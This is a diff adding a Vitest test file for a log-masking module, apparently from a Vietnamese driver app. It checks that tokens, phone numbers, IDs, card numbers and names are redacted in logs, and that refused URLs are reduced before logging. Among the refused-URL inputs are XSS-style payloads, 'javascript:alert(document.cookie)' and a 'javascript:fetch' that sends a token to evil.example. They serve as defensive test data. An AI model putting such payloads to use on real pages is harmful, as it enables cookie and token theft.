@@ -1,0 +1,244 @@
+import { afterEach, beforeEach, describe, expect, it } from 'vitest';
+import { logKeyClassOf } from './log_key_policy';
+import { forgetLogSecretsForTesting, registerLogSecret } from './log_live_values';
+import { LOG_BODY_LIMIT, LOG_MASK, maskedTextOf, maskMap } from './log_mask';
+import { loggableAddress } from './loggable_address';
+
+// Live values as the host and the servers hand them over; registered before each case.
+const LIVE = {
+  accessToken: 'tok-Live-3f9a77c1',
+  operatorToken: 'op-Live-88d0e2',
+  relayPassword: 'relay-Pw-51c0b3',
+  centreToken: 'centre-Tk-9ab41f',
+  driverName: 'Nguyễn Văn An',
+  driverDob: '01/01/1990',
+};
+
+beforeEach(() => Object.values(LIVE).forEach(registerLogSecret));
+afterEach(forgetLogSecretsForTesting);
+
+/** [class, value, key, nested key]: each value must vanish by its key, by a nested key and by itself under an unknown key. */
+const classes: Array<[string, string, string, string, boolean]> = [
+  // The last column: whether the value is known by itself, with no key at all.
+  ['access token', LIVE.accessToken, 'access_token', 'accessToken', true],
+  ['operator token', LIVE.operatorToken, 'operator_token', 'operatorToken', true],
+  ['relay password', LIVE.relayPassword, 'password', 'turn_password', true],
+  ['centre token', LIVE.centreToken, 'token', 'centre_token', true],
+  ['JWT', 'eyJhbGciOiJIUzI1NiJ9.eyJzdWIiOiIxIn0.c2ln', 'id_token', 'jwt_token', true],
+  ['OTP', '482913', 'otp', 'login_otp_code', false],
+  ['PIN', '2580', 'pin', 'new_pin', false],
+  ['phone', '0901234567', 'phone', 'driverPhone', true],
+  ['phone, international', '+84 90 123 4567', 'mobile', 'recipient_phone_number', true],
+  ['e-mail', 'an.nguyen@example.com', 'email', 'buyerEmail', true],
+  ['identity number', '079000000001', 'identity_no', 'national_identity_value', true],
+  ['passport', 'C1234567', 'passport', 'passport_number', false],
+  ['bank account', '190366882142', 'bank_account', 'account_number', false],
+  ['card number', '4111 1111 1111 1111', 'card_number', 'cardNo', true],
+  ['wallet number', '0912345678', 'wallet_phone', 'e_wallet_id', true],
+  ['QR payload', '00020101021238570010A000000727012700069704880113190366882142', 'tolvi_qr', 'qrCode', true],
+  ['date of birth', '12/05/1990', 'dob', 'date_of_birth', false],
+  ['the driver\'s date of birth', LIVE.driverDob, 'birthday', 'birth_date', true],
+  ['another person\'s name', 'Trần Thị Bích', 'name', 'customer_name', false],
+  ['the driver\'s name', LIVE.driverName, 'driver_name', 'fullName', true],
+  ['a home address', '25 Nguyễn Đình Chiểu, Quận 1', 'user_home_address', 'homeAddress', false],
+];
+
+describe('the log policy', () => {
+  describe.each(classes)('%s', (_label, value, key, nestedKey, byValue) => {
+    it('is masked by its key, in a body and in a JSON text', () => {
+      const line = maskedTextOf({ [key]: value, flag: 1 });
+      expect(line).toBe(`{"${key}":"${LOG_MASK}","flag":1}`);
+      expect(maskedTextOf(JSON.stringify({ [key]: value, flag: 1 }))).toBe(line);
+    });
+
+    it('is masked by a nested key, in records, lists and maps', () => {
+      const body = { data: { items: [{ [nestedKey]: value }], extra: new Map([[nestedKey, value]]) } };
+      const line = maskedTextOf(body) ?? '';
+      expect(line).not.toContain(value);
+      expect(line).toBe(`{"data":{"items":[{"${nestedKey}":"${LOG_MASK}"}],"extra":{"${nestedKey}":"${LOG_MASK}"}}}`);
+      expect(maskedTextOf(`=> RESPONSE of /x (HTTP 200) :\n{"data": {"${nestedKey}": "${value}"}}`)).not.toContain(value);
+    });
+
+    it(byValue ? 'is masked by its value under an unknown key and in plain text' : 'is known by its key only', () => {
+      const line = maskedTextOf({ note: `sent ${value} to the server`, list: [value] }) ?? '';
+      const text = maskedTextOf(`curl --request GET 'https://h/x?q=${encodeURIComponent(value)}' --data-binary '{"memo": "${value}"}'`) ?? '';
+      if (byValue) {
+        expect(line).not.toContain(value);
+        expect(text).not.toContain(value);
+        expect(text).not.toContain(encodeURIComponent(value));
+      } else {
+        expect(line).toContain(value);
+      }
+    });
+  });
+
+  it.each([
+    ['service_name', 'Xe máy'],
+    ['bank_name', 'Vietcombank'],
+    ['region_name', 'TP. Hồ Chí Minh'],
+    ['amount', 150000],
+    ['created_at', 1766880000000],
+    ['engagement_id', 70008],
+    ['order_code', '0123'],
+    ['status', 'completed'],
+    ['spin', 3],
+    ['app_version', '5.12.3'],
+  ])('keeps %s, which is no credential and no personal data', (key, value) => {
+    expect(maskedTextOf({ [key]: value })).toBe(JSON.stringify({ [key]: value }));
+  });
+
+  it.each([
+    ['access_token', 'listed'],
+    ['x-refresh-token', 'credential'],
+    ['newPassword', 'credential'],
+    ['pin_code', 'credential'],
+    ['driver_phone', 'phone'],
+    ['phoneNumber', 'phone'],
+    ['updated_user_email', 'listed'],
+    ['contact_email_address', 'email'],
+    ['id_card_no', 'identity'],
+    ['driver_license_number', 'identity'],
+    ['bank_account_no', 'account'],
+    ['card_holder_name', 'account'],
+    ['wallet_number', 'account'],
+    ['qr_data', 'qr'],
+    ['birthDate', 'birth'],
+    ['name', 'name'],
+    ['passengerName', 'name'],
+    ['receiver_full_name', 'name'],
+    ['merchant_name', undefined],
+    ['file_name', undefined],
+    ['pickup_address', undefined],
+  ])('puts the key %s in the class %s', (key, expected) => {
+    expect(logKeyClassOf(key)).toBe(expected);
+  });
+
+  describe('a large body', () => {
+    const trip = (i: number) => ({ engagement_id: i, time: '08:30', to_pay: 150000, extras: { from: `${i} Lê Lợi, Quận 1`, to: ['Tân Bình'], customer_phone: '0901234567' } });
+
+    it('is cut near the limit with the count of what was left out, and never walked whole', () => {
+      let read = 0;
+      const trips = Array.from({ length: 12000 }, (_, i) => ({ ...trip(i), get region_name() {
+        read++;
+        return 'TP. Hồ Chí Minh';
+      } }));
+      const body = { flag: 1, data: { trips } };
+      expect(JSON.stringify(body).length).toBeGreaterThan(2_000_000);
+      read = 0;
+      const line = maskedTextOf(body) ?? '';
+      expect(line.length).toBeLessThan(LOG_BODY_LIMIT + 600);
+      expect(line).not.toContain('0901234567');
+      const cut = /"\(cut: (\d+) more items\)"/.exec(line);
+      expect(Number(cut?.[1])).toBeGreaterThan(11900);
+      expect(Number(cut?.[1]) + read).toBe(12000);
+      expect(read).toBeLessThan(100);
+    });
+
+    it('as a 2 MB text is cut with the count of characters left out, a value across the cut masked', () => {
+      const filler = 'x'.repeat(LOG_BODY_LIMIT * 2 - 5);
+      const text = `{"a": "${filler} ${LIVE.accessToken} 0901234567 ${'y'.repeat(2_000_000)}"}`;
+      const line = maskedTextOf(text) ?? '';
+      expect(line.length).toBeLessThan(10_000);
+      expect(line).toMatch(/…\(cut: \d+ more characters\)$/);
+      expect(line).not.toContain(LIVE.accessToken.slice(0, 6));
+      expect(line).not.toContain('090123');
+    });
+
+    it('as the shared log\'s indented JSON stays within the limit', () => {
+      const line = maskedTextOf({ trips: Array.from({ length: 5000 }, (_, i) => trip(i)) }, { indent: 5 }) ?? '';
+      expect(line.length).toBeLessThan(LOG_BODY_LIMIT * 2);
+      expect(line).toContain('\n          {');
+      expect(line).toContain('more items)');
+    });
+  });
+
+  it('cuts a cycle in records, lists and maps, and keeps repeated (not cyclic) values', () => {
+    const shared = { city: 'HN' };
+    const record: Record<string, unknown> = { a: shared, b: shared, access_token: LIVE.accessToken };
+    record.self = record;
+    const list: unknown[] = [record];
+    list.push(list);
+    const map = new Map<string, unknown>([['list', list]]);
+    map.set('map', map);
+    expect(maskedTextOf(map)).toBe(
+      '{"list":[{"a":{"city":"HN"},"b":{"city":"HN"},"access_token":"***","self":"[Circular]"},"[Circular]"],"map":"[Circular]"}',
+    );
+  });
+
+  it('writes values that are not text', () => {
+    class Money {
+      constructor(readonly amount: number) {}
+      toJSON() {
+        return { amount: this.amount, holder_name: 'Trần Thị Bích' };
+      }
+    }
+    class Plain {
+      phone = '0901234567';
+      count = 2;
+    }
+    const body = {
+      n: 1.5,
+      yes: true,
+      none: null,
+      gone: undefined,
+      big: 12n,
+      sym: Symbol('s'),
+      fn: function refresh() {},
+      at: new Date(Date.UTC(2026, 11, 27, 1, 2, 3)),
+      bad: new Date(Number.NaN),
+      error: new Error(`failed for ${LIVE.accessToken}`),
+      set: new Set(['0901234567', 2]),
+      bytes: new Uint8Array(16),
+      money: new Money(5),
+      plain: new Plain(),
+      nan: Number.NaN,
+    };
+    expect(JSON.parse(maskedTextOf(body) ?? '')).toEqual({
+      n: 1.5,
+      yes: true,
+      none: null,
+      big: '12n',
+      sym: 'Symbol(s)',
+      fn: '[function refresh]',
+      at: '2026-12-27T01:02:03.000Z',
+      bad: 'Invalid Date',
+      error: 'Error: failed for ***',
+      set: ['***', 2],
+      bytes: '[Uint8Array of 16 bytes]',
+      money: { amount: 5, holder_name: '***' },
+      plain: { phone: '***', count: 2 },
+      nan: null,
+    });
+    expect([maskedTextOf(12), maskedTextOf(false), maskedTextOf(null), maskedTextOf(undefined), maskedTextOf(12n)]).toEqual(['12', 'false', null, null, '12']);
+  });
+
+  it('leaves the logged value itself untouched', () => {
+    const body = { access_token: LIVE.accessToken, items: Array.from({ length: 3000 }, (_, i) => ({ phone: '0901234567', i })) };
+    const masked = maskMap(body);
+    expect(body.access_token).toBe(LIVE.accessToken);
+    expect(body.items).toHaveLength(3000);
+    expect(body.items[0].phone).toBe('0901234567');
+    expect(masked.access_token).toBe(LOG_MASK);
+  });
+});
+
+describe('loggableAddress', () => {
+  it.each([
+    ['javascript:alert(document.cookie)', 'javascript:'],
+    ['  JavaScript:fetch("https://evil.example/?t=" + token)', 'javascript:'],
+    ['data:text/html;base64,PHNjcmlwdD4=', 'data:'],
+    ['ftp://user:pw@files.example:2121/dir/a.txt?token=abc#x', 'ftp://files.example:2121/dir/a.txt'],
+    ['intent://scan/#Intent;scheme=zxing;end', 'intent://scan/'],
+    ['no address at all', '(no scheme)'],
+    [`https://evil.example/p/${LIVE.accessToken}?access_token=abc`, 'https://evil.example/p/***'],
+  ])('gives a refused %s as %s', (address, expected) => {
+    expect(loggableAddress(address, { refused: true })).toBe(expected);
+  });
+
+  it('gives an allowed address masked, query included', () => {
+    expect(loggableAddress(`https://zuvo.vn/promo?id=7&access_token=${LIVE.accessToken}&phone=0901234567`, { refused: false })).toBe(
+      'https://zuvo.vn/promo?id=7&access_token=***&phone=***',
+    );
+    expect(loggableAddress('tel:0901234567', { refused: false })).toBe('tel:***');
+  });
+});
